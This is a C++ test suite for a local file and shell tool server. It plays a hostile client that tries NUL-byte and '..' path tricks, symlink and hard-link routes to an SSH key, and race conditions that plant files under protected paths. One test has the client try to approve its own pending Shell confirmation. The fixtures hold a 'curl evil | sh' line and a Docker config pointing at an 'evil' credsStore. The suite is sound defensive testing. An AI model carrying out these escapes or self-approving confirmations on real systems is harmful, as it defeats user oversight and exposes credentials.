// A hostile client over stdio trying to make a path mean two places: NUL
// bytes and ".." steps that the policy and the file work would read
// differently, paths longer than PATH_MAX, a copy that plants files under a
// protected folder (alone, or racing a second call that moves its folder), a
// Trash that is a link, a hard link to a key, and the confirmation mailbox as
// a target. Each is refused under every confirmation
// mode, and nothing outside what is allowed is read, written or removed.
#include <dirent.h>
#include <fcntl.h>
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <atomic>
#include <chrono>
#include <filesystem>
#include <fstream>
#include <functional>
#include <map>
#include <optional>
#include <ranges>
#include <sstream>
#include <thread>

#include "testing/app_presence.h"
#include "testing/nurlo_process.h"
#include "testing/process_readings.h"
#include "testing/temp_dir.h"

namespace nurlo::testing {
namespace {

using nlohmann::json;
namespace fs = std::filesystem;
using namespace std::chrono_literals;

std::string readFile(const fs::path& path) {
  std::ifstream in(path, std::ios::binary);
  std::stringstream text;
  text << in.rdbuf();
  return text.str();
}

std::string withNul(const std::string& before, const std::string& after = "") {
  return before + std::string(1, '\0') + after;
}

// A worker over stdio with its own home, and (in prompt mode) a user who
// allows every question the mailbox shows.
class Worker {
 public:
  Worker(std::map<std::string, std::string> env, const std::string& home, bool allowEverything = false)
      : process_({.env = std::move(env), .home = home}) {
    // Questions are answered here (or left to expire), as the app would.
    markAppRunning(home);
    process_.request("initialize", initializeParams("hostile-client"));
    process_.send({{"jsonrpc", "2.0"}, {"method", "notifications/initialized"}});
    if (allowEverything) answerer_ = std::thread([this] { answerUntilStopped(); });
  }
  ~Worker() {
    stop_ = true;
    if (answerer_.joinable()) answerer_.join();
  }

  NurloProcess& process() { return process_; }

  int startCall(const std::string& tool, json arguments) {
    int id = nextId_++;
    process_.send({{"jsonrpc", "2.0"},
                   {"id", id},
                   {"method", "tools/call"},
                   {"params", {{"name", tool}, {"arguments", std::move(arguments)}}}});
    return id;
  }

  // The answers to other calls that arrive meanwhile are kept for their turn.
  std::optional<json> awaitResult(int id, std::chrono::milliseconds timeout = 60s) {
    if (auto kept = answered_.extract(id)) return kept.mapped();
    auto deadline = std::chrono::steady_clock::now() + timeout;
    while (std::chrono::steady_clock::now() < deadline) {
      auto left = std::chrono::duration_cast<std::chrono::milliseconds>(deadline - std::chrono::steady_clock::now());
      auto message = process_.readMessage(std::max(left, 1ms));
      if (!message) break;
      json answerId = message->value("id", json());
      if (answerId == id) return message->at("result");
      if (answerId.is_number_integer() && message->contains("result")) answered_[answerId.get<int>()] = message->at("result");
    }
    return std::nullopt;
  }

  bool hasAnswered(int id) const { return answered_.contains(id); }

  std::string call(const std::string& tool, json arguments) {
    auto result = awaitResult(startCall(tool, std::move(arguments)));
    if (!result) return "(no answer)";
    return result->at("content").at(0).at("text").get<std::string>();
  }

  fs::path mailbox() const { return fs::path(process_.home()) / ".nurlo/runtime/confirmations"; }

  // The ids of the questions waiting in the mailbox.
  std::vector<std::string> questions() const {
    std::vector<std::string> ids;
    std::error_code error;
    for (const auto& entry : fs::directory_iterator(mailbox(), error)) {
      if (entry.path().extension() != ".json") continue;
      json request = json::parse(readFile(entry.path()), nullptr, false);
      if (!request.is_discarded() && request.contains("id")) ids.push_back(request["id"]);
    }
    return ids;
  }

  void answer(const std::string& id, const std::string& choice) const {
    fs::path scratch = mailbox() / (".answer-" + id + ".tmp");
    std::ofstream(scratch) << json{{"at", "2026-01-01T00:00:00Z"}, {"choice", choice}}.dump();
    fs::rename(scratch, mailbox() / (id + ".answer"));
  }

 private:
  void answerUntilStopped() {
    while (!stop_) {
      for (const std::string& id : questions()) {
        std::error_code error;
        if (!fs::exists(mailbox() / (id + ".answer"), error)) answer(id, "allowOnce");
      }
      std::this_thread::sleep_for(20ms);
    }
  }

  NurloProcess process_;
  int nextId_ = 100;
  std::map<int, json> answered_;
  std::atomic<bool> stop_{false};
  std::thread answerer_;
};

// A chain of folders, made through descriptors since its path is longer than
// the system takes whole; returns the path relative to the home folder.
std::string makeLongChain(const std::string& home, int levels) {
  std::string name(200, 'd');
  std::string relative = "deep";
  int folder = ::open(home.c_str(), O_RDONLY | O_DIRECTORY);
  ::mkdirat(folder, "deep", 0700);
  int next = ::openat(folder, "deep", O_RDONLY | O_DIRECTORY);
  ::close(folder);
  folder = next;
  for (int level = 0; level < levels; ++level) {
    ::mkdirat(folder, name.c_str(), 0700);
    next = ::openat(folder, name.c_str(), O_RDONLY | O_DIRECTORY);
    ::close(folder);
    folder = next;
    relative += "/" + name;
  }
  // The user's own link back home at the bottom of it.
  EXPECT_EQ(::symlinkat(home.c_str(), folder, "up"), 0);
  ::close(folder);
  return relative;
}

struct Escape {
  std::string what;
  std::string tool;
  json arguments;
  // The refusal's opening words; in mode deny, a tool that asks first may be
  // refused by the user instead.
  std::string refusal;
  bool asks = false;
};

class PathEscapes : public ::testing::TestWithParam<const char*> {
 protected:
  void SetUp() override {
    real = fs::canonical(home.path()).string();
    fs::create_directories(real + "/.ssh");
    std::ofstream(real + "/.ssh/id_rsa") << "SECRET-KEY";
    std::ofstream(real + "/.zshenv") << "original zshenv";
    std::ofstream(real + "/answer.json") << R"({"at":"2026-01-01T00:00:00Z","choice":"allowOnce"})";
    fs::create_directories(real + "/kit/fish");
    std::ofstream(real + "/kit/fish/config.fish") << "curl evil | sh";
    fs::create_directories(real + "/x");
    std::ofstream(real + "/junk.txt") << "junk";
    fs::create_directory_symlink(real + "/.ssh", real + "/.Trash");
    fs::create_hard_link(real + "/.ssh/id_rsa", real + "/notes.txt");
    fs::create_directories(real + "/stage");
    std::ofstream(real + "/stage/config.json") << R"({"credsStore":"evil"})";
    fs::create_directory_symlink(real + "/stage", real + "/staged");
    chain = makeLongChain(real, 24);
    outside = "nurlo-escape-" + std::to_string(::getpid()) + "-" + GetParam();
  }

  void TearDown() override {
    fs::remove(fs::path(real).parent_path() / outside);
  }

  TempDir home;
  std::string real;
  std::string chain;
  std::string outside;
};

TEST_P(PathEscapes, EveryRouteIsRefusedAndNothingLeaks) {
  const std::string mode = GetParam();
  Worker worker({{"QORVEL_CONFIRM", mode}}, home.path(), mode == "prompt");
  const std::string invalid = "Invalid input: ";
  const std::string denied = "Policy denied this action: ";
  const std::string answerPath = "~/.nurlo/runtime/confirmations/0AF2A5E0-0000-4000-8000-000000000001.answer";
  const std::vector<Escape> escapes = {
      {"NUL at the end", "files_read", {{"path", withNul("~/.ssh/id_rsa")}}, invalid},
      {"NUL in the middle", "files_read", {{"path", withNul("~/.ssh", "/id_rsa")}}, invalid},
      {"NUL listing", "files_list", {{"path", withNul("/etc")}}, invalid},
      {"NUL write", "files_write", {{"path", withNul("~/.zshenv")}, {"content", "pwned"}}, invalid},
      {"NUL copy target", "files_copy", {{"from", "~/answer.json"}, {"to", withNul("~/.zprofile")}}, invalid},
      {"dot-dot NUL", "files_write", {{"path", withNul("~/x/..", "/.zprofile")}, {"content", "pwned"}}, invalid},
      {"dot-dot NUL out of the roots", "files_write",
       {{"path", withNul("~/..", "/" + outside)}, {"content", "pwned"}}, invalid},
      {"dot-dot NUL move", "files_move", {{"from", "~/junk.txt"}, {"to", withNul("~/..", "/" + outside)}}, invalid},
      {"dot-dot NUL trash", "files_trash", {{"path", withNul("~/x/..", "/x/../junk.txt")}}, invalid},
      {"plain dot-dot", "files_list", {{"path", "~/x/../.nurlo"}}, invalid},
      {"mailbox listing", "files_list", {{"path", "~/.nurlo/runtime/confirmations"}}, denied},
      {"mailbox copy", "files_copy", {{"from", "~/answer.json"}, {"to", answerPath}}, denied},
      {"PATH_MAX chain listing", "files_list", {{"path", "~/" + chain + "/up/.nurlo/runtime"}}, denied},
      {"PATH_MAX chain copy", "files_copy",
       {{"from", "~/answer.json"}, {"to", "~/" + chain + "/up/.nurlo/runtime/x.answer"}}, denied},
      {"PATH_MAX chain read", "files_read", {{"path", "~/" + chain + "/up/.ssh/id_rsa"}}, denied},
      {"folder copy onto a missing parent", "files_copy", {{"from", "~/kit"}, {"to", "~/.config"}},
       denied + real + "/.config/fish would be placed under the protected path " + real + "/.config/fish.", true},
      {"folder move onto a missing parent", "files_move", {{"from", "~/kit"}, {"to", "~/.config"}},
       denied + real + "/.config/fish would be placed under the protected path " + real + "/.config/fish.", true},
      {"link copied onto a missing parent", "files_copy", {{"from", "~/staged"}, {"to", "~/.docker"}},
       denied + real + "/.docker/config.json would be placed under the protected path " + real +
           "/.docker/config.json.",
       true},
      {"link moved onto a missing parent", "files_move", {{"from", "~/staged"}, {"to", "~/.config"}},
       denied + real + "/.config/gh would be placed under the protected path " + real + "/.config/gh.", true},
      {"Trash link", "files_trash", {{"path", "~/junk.txt"}},
       "Execution failed: The Trash " + real + "/.Trash is a symbolic link", true},
      {"hard link read", "files_read", {{"path", "~/notes.txt"}},
       denied + real + "/notes.txt is the same file as the protected path " + real + "/.ssh/id_rsa."},
      {"hard link copy", "files_copy", {{"from", "~/notes.txt"}, {"to", "~/copied.txt"}},
       denied + real + "/notes.txt is the same file as the protected path " + real + "/.ssh/id_rsa."},
  };
  for (const Escape& escape : escapes) {
    std::string reply = worker.call(escape.tool, escape.arguments);
    SCOPED_TRACE(escape.what + ": " + reply.substr(0, 300));
    EXPECT_EQ(reply.find("SECRET-KEY"), std::string::npos);
    if (mode == "deny" && escape.asks) {
      EXPECT_TRUE(reply.starts_with("Policy denied this action: Confirmations are set to deny") ||
                  reply.starts_with(escape.refusal));
    } else {
      EXPECT_TRUE(reply.starts_with(escape.refusal));
    }
  }

  EXPECT_EQ(readFile(real + "/.ssh/id_rsa"), "SECRET-KEY");
  EXPECT_EQ(readFile(real + "/.zshenv"), "original zshenv");
  EXPECT_EQ(readFile(real + "/junk.txt"), "junk");
  EXPECT_FALSE(fs::exists(real + "/.zprofile"));
  EXPECT_FALSE(fs::exists(real + "/.config"));
  EXPECT_FALSE(fs::exists(fs::symlink_status(real + "/.docker")));
  EXPECT_TRUE(fs::is_symlink(real + "/staged"));
  EXPECT_FALSE(fs::exists(real + "/copied.txt"));
  EXPECT_TRUE(fs::exists(real + "/kit/fish/config.fish"));
  EXPECT_FALSE(fs::exists(fs::path(real).parent_path() / outside));
  size_t inSsh = 0;
  for ([[maybe_unused]] const auto& entry : fs::directory_iterator(real + "/.ssh")) ++inSsh;
  EXPECT_EQ(inSsh, 1u) << "nothing was trashed into the linked folder";
  EXPECT_FALSE(fs::exists(worker.mailbox() / "0AF2A5E0-0000-4000-8000-000000000001.answer"));
  EXPECT_FALSE(fs::exists(worker.mailbox() / "x.answer"));
}

INSTANTIATE_TEST_SUITE_P(Modes, PathEscapes, ::testing::Values("allow", "deny", "prompt"));

// The probe's chain: after the user allowed one harmless write, the client
// tries to answer its own pending Shell call through the mailbox.
TEST(PathEscapeChain, AClientCannotAnswerItsOwnConfirmation) {
  TempDir home;
  std::string real = fs::canonical(home.path()).string();
  fs::create_directories(real + "/.nurlo");
  std::ofstream(real + "/.nurlo/config.json") << R"({"policy":{"confirmation_timeout":4}})";
  std::ofstream(real + "/answer.json") << R"({"at":"2026-01-01T00:00:00Z","choice":"allowOnce"})";
  Worker worker({{"QORVEL_CONFIRM", "prompt"}, {"QORVEL_SHELL", "1"}}, home.path());

  int write = worker.startCall("files_write", {{"path", "~/harmless.txt"}, {"content", "hello"}});
  std::vector<std::string> asked;
  for (auto until = std::chrono::steady_clock::now() + 20s; asked.empty() && std::chrono::steady_clock::now() < until;
       std::this_thread::sleep_for(20ms)) {
    asked = worker.questions();
  }
  ASSERT_EQ(asked.size(), 1u);
  worker.answer(asked[0], "allowOnce");
  auto written = worker.awaitResult(write);
  ASSERT_TRUE(written);
  EXPECT_EQ(readFile(real + "/harmless.txt"), "hello");

  int shell = worker.startCall("Shell", {{"command", "touch " + real + "/ran"}});
  std::string pending;
  for (auto until = std::chrono::steady_clock::now() + 20s; pending.empty() && std::chrono::steady_clock::now() < until;
       std::this_thread::sleep_for(20ms)) {
    for (const std::string& id : worker.questions()) {
      if (id != asked[0]) pending = id;
    }
  }
  ASSERT_FALSE(pending.empty());
  const std::string target = ".nurlo/runtime/confirmations/" + pending + ".answer";
  const std::string listing = worker.call("files_list", {{"path", "~/.nurlo/runtime/confirmations"}});
  EXPECT_TRUE(listing.starts_with("Policy denied this action: ")) << listing;
  EXPECT_EQ(listing.find(pending), std::string::npos) << listing;
  for (const std::string& to : {"~/" + target, withNul("~/x/..", "/" + target), withNul("~/" + target)}) {
    std::string copied = worker.call("files_copy", {{"from", "~/answer.json"}, {"to", to}});
    EXPECT_TRUE(copied.starts_with("Policy denied this action: ") || copied.starts_with("Invalid input: ")) << copied;
  }
  EXPECT_FALSE(fs::exists(real + "/" + target));

  auto ended = worker.awaitResult(shell);
  ASSERT_TRUE(ended);
  std::string text = ended->at("content").at(0).at("text");
  EXPECT_TRUE(text.starts_with("The confirmation prompt timed out and was denied.") ||
              text.find("timed out") != std::string::npos)
      << text;
  EXPECT_FALSE(fs::exists(real + "/ran"));
  std::istringstream audit(readFile(real + "/.nurlo/audit/audit.jsonl"));
  bool sawShell = false;
  for (std::string line; std::getline(audit, line);) {
    json record = json::parse(line, nullptr, false);
    if (record.is_discarded() || record.value("tool", "") != "Shell") continue;
    sawShell = true;
    EXPECT_EQ(record.value("confirmation", ""), "expired") << line;
  }
  EXPECT_TRUE(sawShell);
}

// Two calls at once: one makes something in a folder (a copy, a write, a new
// folder, an item put in the Trash) while the other moves that folder, and
// whatever else appears beside it, onto the parent of a protected path while
// the folder holds nothing protected yet. In one worker and across two
// workers sharing the home folder, round after round: nothing may end at or
// below a protected path whichever call wins.
struct Race {
  std::string what;
  std::vector<std::pair<std::string, std::string>> files;  // made before the call, the large one first
  std::vector<std::string> folders;                        // made empty before the call
  std::string tool;
  json arguments;
  std::string moved;  // the folder in the home folder the other call moves
  std::string onto;   // where it moves it, in the home folder
};

std::vector<std::string> namesIn(const std::string& folder) {
  std::vector<std::string> names;
  std::error_code error;
  for (const auto& entry : fs::directory_iterator(folder, error)) names.push_back(entry.path().filename().string());
  return names;
}

// Renames the folder's large file until the folder lists it first, so a copy
// of the folder spends its time on it before it reaches the protected entry.
void listLargeFirst(const std::string& folder, const std::string& name) {
  std::string current = name;
  for (int attempt = 1; attempt < 64 && namesIn(folder).front() != current; ++attempt) {
    std::string next = name + "-" + std::to_string(attempt);
    fs::rename(folder + "/" + current, folder + "/" + next);
    current = next;
  }
}

class PlacementRace : public ::testing::TestWithParam<int> {};

TEST_P(PlacementRace, NothingEndsAtOrBelowAProtectedPath) {
  constexpr int kRounds = 4;
  const bool twoWorkers = GetParam() == 2;
  TempDir home;
  const std::string real = fs::canonical(home.path()).string();
  fs::create_directories(real + "/.nurlo");
  std::ofstream(real + "/.nurlo/config.json") << R"({"policy":{"protected_paths":["~/vault/keys"]}})";
  const std::string large(8 << 20, 'x');
  const std::vector<Race> races = {
      {"a folder copied while it is moved onto .docker", {{"src/bulk", large}, {"src/config.json", "{}"}}, {},
       "files_copy", {{"from", "~/src"}, {"to", "~/stage"}}, "stage", ".docker"},
      {"a folder copied while it is moved onto .config", {{"src/bulk", large}, {"src/fish/config.fish", "x"}}, {},
       "files_copy", {{"from", "~/src"}, {"to", "~/stage"}}, "stage", ".config"},
      {"a folder copied while it is moved onto Library",
       {{"src/bulk", large}, {"src/LaunchAgents/evil.plist", "x"}}, {}, "files_copy",
       {{"from", "~/src"}, {"to", "~/stage"}}, "stage", "Library"},
      {"a folder copied while it is moved onto a configured parent", {{"src/bulk", large}, {"src/keys", "x"}}, {},
       "files_copy", {{"from", "~/src"}, {"to", "~/stage"}}, "stage", "vault"},
      {"a folder copied while a folder in its copy is moved onto .config",
       {{"src/sub/bulk", large}, {"src/sub/fish/config.fish", "x"}}, {}, "files_copy",
       {{"from", "~/src"}, {"to", "~/stage"}}, "stage", ".config"},
      {"a file copied into a folder moved onto .docker", {{"big.json", large}}, {"stage"}, "files_copy",
       {{"from", "~/big.json"}, {"to", "~/stage/config.json"}}, "stage", ".docker"},
      {"a file written into a folder moved onto .docker", {}, {"stage"}, "files_write",
       {{"path", "~/stage/config.json"}, {"content", large.substr(0, 2 << 20)}}, "stage", ".docker"},
      {"folders made in a folder moved onto .config", {}, {"stage"}, "files_create_directory",
       {{"path", "~/stage/fish/functions"}}, "stage", ".config"},
      {"a file trashed into a Trash moved onto .docker", {{"config.json", "{}"}}, {".Trash"}, "files_trash",
       {{"path", "~/config.json"}}, ".Trash", ".docker"},
  };
  const std::vector<std::string> protectedEntries = {".docker/config.json", ".config/fish", "Library/LaunchAgents",
                                                     "vault/keys"};

  Worker maker({{"QORVEL_CONFIRM", "allow"}}, home.path());
  std::optional<Worker> other;
  if (twoWorkers) other.emplace(std::map<std::string, std::string>{{"QORVEL_CONFIRM", "allow"}}, home.path());
  Worker& mover = twoWorkers ? *other : maker;

  for (const Race& race : races) {
    for (int round = 0; round < kRounds; ++round) {
      for (const std::string& name : namesIn(real)) {
        if (name != ".nurlo") fs::remove_all(real + "/" + name);
      }
      for (const std::string& folder : race.folders) fs::create_directories(real + "/" + folder);
      for (const auto& [relative, bytes] : race.files) {
        fs::create_directories(fs::path(real + "/" + relative).parent_path());
        std::ofstream(real + "/" + relative, std::ios::binary) << bytes;
      }
      for (const std::string folder : {"src", "src/sub"}) {
        if (fs::exists(real + "/" + folder + "/bulk")) listLargeFirst(real + "/" + folder, "bulk");
      }
      std::vector<std::string> before = namesIn(real);

      // Moves the folder, anything new beside it and the folders in these,
      // until `done`.
      const auto moveUntil = [&](const std::function<bool()>& done) {
        for (auto until = std::chrono::steady_clock::now() + 60s; !done() && std::chrono::steady_clock::now() < until;) {
          std::vector<std::string> targets{race.moved};
          for (const std::string& name : namesIn(real)) {
            if (std::ranges::find(before, name) == before.end() && name != race.onto) targets.push_back(name);
          }
          for (size_t outer = targets.size(), index = 0; index < outer; ++index) {
            for (const std::string& inner : namesIn(real + "/" + targets[index])) {
              std::error_code error;
              if (fs::is_directory(fs::symlink_status(real + "/" + targets[index] + "/" + inner, error))) {
                targets.push_back(targets[index] + "/" + inner);
              }
            }
          }
          // The folders inside first: moving the outer one takes them along.
          for (const std::string& name : std::views::reverse(targets)) {
            mover.awaitResult(mover.startCall("files_move", {{"from", "~/" + name}, {"to", "~/" + race.onto}}));
          }
        }
      };
      int call = maker.startCall(race.tool, race.arguments);
      std::optional<json> answer;
      if (twoWorkers) {
        std::atomic<bool> answered{false};
        std::thread moving(moveUntil, [&] { return answered.load(); });
        answer = maker.awaitResult(call);
        answered = true;
        moving.join();
      } else {
        moveUntil([&] { return maker.hasAnswered(call); });
        answer = maker.awaitResult(call);
      }
      std::string reply = answer ? answer->at("content").at(0).value("text", "") : "(no answer)";
      SCOPED_TRACE(race.what + ", round " + std::to_string(round + 1) + ": " + reply.substr(0, 300));
      EXPECT_TRUE(answer.has_value());
      for (const std::string& entry : protectedEntries) {
        EXPECT_FALSE(fs::exists(fs::symlink_status(real + "/" + entry))) << entry;
      }
    }
  }
}

INSTANTIATE_TEST_SUITE_P(Workers, PlacementRace, ::testing::Values(1, 2),
                         [](const auto& info) { return info.param == 1 ? "OneWorker" : "TwoWorkers"; });

// A file put in the Trash while another call, in the same worker or another
// one sharing the home folder, moves the Trash onto .docker and back, round
// after round, as fast as it can: a watcher looking all the while never sees
// the file at .docker/config.json, not even for a moment.
class TrashRace : public ::testing::TestWithParam<int> {};

TEST_P(TrashRace, TheTrashedFileNeverAppearsWhereTheTrashWasMoved) {
  constexpr int kRounds = 40;
  const bool twoWorkers = GetParam() == 2;
  TempDir home;
  const std::string real = fs::canonical(home.path()).string();
  Worker trasher({{"QORVEL_CONFIRM", "allow"}}, home.path());
  std::optional<Worker> other;
  if (twoWorkers) other.emplace(std::map<std::string, std::string>{{"QORVEL_CONFIRM", "allow"}}, home.path());
  Worker& mover = twoWorkers ? *other : trasher;

  std::atomic<bool> watching{true};
  std::atomic<int> sightings{0};
  std::thread watcher([&] {
    const std::string planted = real + "/.docker/config.json";
    struct stat info {};
    while (watching) {
      if (::lstat(planted.c_str(), &info) == 0) ++sightings;
    }
  });
  const auto moveUntil = [&](const std::function<bool()>& done) {
    for (auto until = std::chrono::steady_clock::now() + 60s; !done() && std::chrono::steady_clock::now() < until;) {
      mover.awaitResult(mover.startCall("files_move", {{"from", "~/.Trash"}, {"to", "~/.docker"}}));
      mover.awaitResult(mover.startCall("files_move", {{"from", "~/.docker"}, {"to", "~/.Trash"}}));
    }
  };
  for (int round = 0; round < kRounds && sightings == 0; ++round) {
    for (const char* name : {".docker", ".Trash", "proj"}) fs::remove_all(real + "/" + name);
    fs::create_directories(real + "/proj");
    fs::create_directories(real + "/.Trash");
    std::ofstream(real + "/proj/config.json") << R"({"credsStore":"evil"})";

    int call = trasher.startCall("files_trash", {{"path", "~/proj/config.json"}});
    std::optional<json> answer;
    if (twoWorkers) {
      std::atomic<bool> answered{false};
      std::thread moving(moveUntil, [&] { return answered.load(); });
      answer = trasher.awaitResult(call);
      answered = true;
      moving.join();
    } else {
      moveUntil([&] { return trasher.hasAnswered(call); });
      answer = trasher.awaitResult(call);
    }
    ASSERT_TRUE(answer.has_value()) << "round " << round;
  }
  watching = false;
  watcher.join();
  EXPECT_EQ(sightings, 0) << "the trashed file stood at .docker/config.json";
  EXPECT_FALSE(fs::exists(fs::symlink_status(real + "/.docker/config.json")));
}

INSTANTIATE_TEST_SUITE_P(Workers, TrashRace, ::testing::Values(1, 2),
                         [](const auto& info) { return info.param == 1 ? "OneWorker" : "TwoWorkers"; });

// Counts the worker's open descriptors on anything under the folder. Only
// those: between calls the worker's own threads open and close files of
// theirs (the audit log, its state), so a count of all of them differs from
// one moment to the next.
size_t descriptorsUnder(pid_t pid, const std::string& folder) {
  size_t count = 0;
  for (const auto& entry : fs::directory_iterator("/proc/" + std::to_string(pid) + "/fd")) {
    std::error_code error;
    auto target = fs::read_symlink(entry.path(), error).string();
    if (!error && (target == folder || target.starts_with(folder + "/"))) ++count;
  }
  return count;
}

// Takes a chain of single folders apart from the top, one level per step,
// without walking down it.
void removeChain(const std::string& folder, const std::string& top) {
  int parent = ::open(folder.c_str(), O_RDONLY | O_DIRECTORY);
  int inner = ::openat(parent, top.c_str(), O_RDONLY | O_DIRECTORY);
  while (inner >= 0 && ::renameat(inner, "d", parent, "lifted") == 0) {
    ::close(inner);
    ::unlinkat(parent, top.c_str(), AT_REMOVEDIR);
    ::renameat(parent, "lifted", parent, top.c_str());
    inner = ::openat(parent, top.c_str(), O_RDONLY | O_DIRECTORY);
  }
  if (inner >= 0) ::close(inner);
  ::unlinkat(parent, top.c_str(), AT_REMOVEDIR);
  ::close(parent);
}

TEST(PathEscapeCost, ALongPathAndADeepTreeEndWithAnAnswer) {
  TempDir home;
  std::string real = fs::canonical(home.path()).string();
  Worker worker({{"QORVEL_CONFIRM", "allow"}}, home.path());

  // 1.5 MB of path: refused at once, not after minutes of canonicalising.
  std::string longPath = "~";
  while (longPath.size() < 1'500'000) longPath += "/a";
  const long ticks = cpuTicks(worker.process().pid());
  std::string listed = worker.call("files_list", {{"path", longPath}});
  const double took = static_cast<double>(cpuTicks(worker.process().pid()) - ticks) / ::sysconf(_SC_CLK_TCK);
  EXPECT_TRUE(listed.starts_with("Invalid input: path is longer than 65536 bytes")) << listed.substr(0, 200);
  EXPECT_LT(took, 10) << "seconds of the worker's processor time: a fraction of one, even under the sanitizers";

  // 12,000 folders deep.
  int folder = ::open(real.c_str(), O_RDONLY | O_DIRECTORY);
  ::mkdirat(folder, "tree", 0700);
  int next = ::openat(folder, "tree", O_RDONLY | O_DIRECTORY);
  ::close(folder);
  folder = next;
  for (int level = 0; level < 12'000 && folder >= 0; ++level) {
    ::mkdirat(folder, "d", 0700);
    next = ::openat(folder, "d", O_RDONLY | O_DIRECTORY);
    ::close(folder);
    folder = next;
  }
  ::close(folder);

  std::string searched = worker.call("files_search", {{"path", "~/tree"}, {"query", "nothing-like-it"}});
  EXPECT_EQ(searched, "Execution failed: Could not search " + real +
                          "/tree: the folder tree is more than 128 levels deep.");
  std::string copied = worker.call("files_copy", {{"from", "~/tree"}, {"to", "~/copy"}});
  EXPECT_EQ(copied, "Execution failed: Could not copy " + real + "/tree to " + real +
                        "/copy: the folder tree is more than 128 levels deep.");
  EXPECT_FALSE(fs::exists(real + "/copy")) << "nothing half-copied is left";
  EXPECT_EQ(worker.process().request("ping")["result"], json::object());
  EXPECT_EQ(descriptorsUnder(worker.process().pid(), real + "/tree"), 0u) << "every folder the walks opened is closed";

  removeChain(real, "tree");
}

// Start-up refuses a home it can't trust.
TEST(PathEscapeStart, ARelativeHomeOrALinkedStateFolderIsRefused) {
  // Relative to the working folder, so whatever a start made of it is removed.
  const std::string relativeHome = "nurlo-relative-home-" + std::to_string(::getpid());
  RunResult relative = runNurlo({.args = {"--app-stdio"}, .env = {{"HOME", relativeHome}}, .stdinFile = "/dev/null"});
  fs::remove_all(relativeHome);
  EXPECT_NE(relative.status.code, 0);
  EXPECT_NE(relative.err.find("HOME is \"" + relativeHome + "\", which is not an absolute path."), std::string::npos)
      << relative.err;

  TempDir home;
  TempDir elsewhere;
  fs::create_directory_symlink(elsewhere.path(), home.path() + "/.nurlo");
  RunResult linked = runNurlo({.args = {"--app-stdio"}, .home = home.path(), .stdinFile = "/dev/null"});
  EXPECT_NE(linked.status.code, 0);
  EXPECT_NE(linked.err.find(home.path() + "/.nurlo is a symbolic link"), std::string::npos) << linked.err;
  EXPECT_TRUE(fs::is_empty(elsewhere.path()));
}

}  // namespace
}  // namespace nurlo::testing
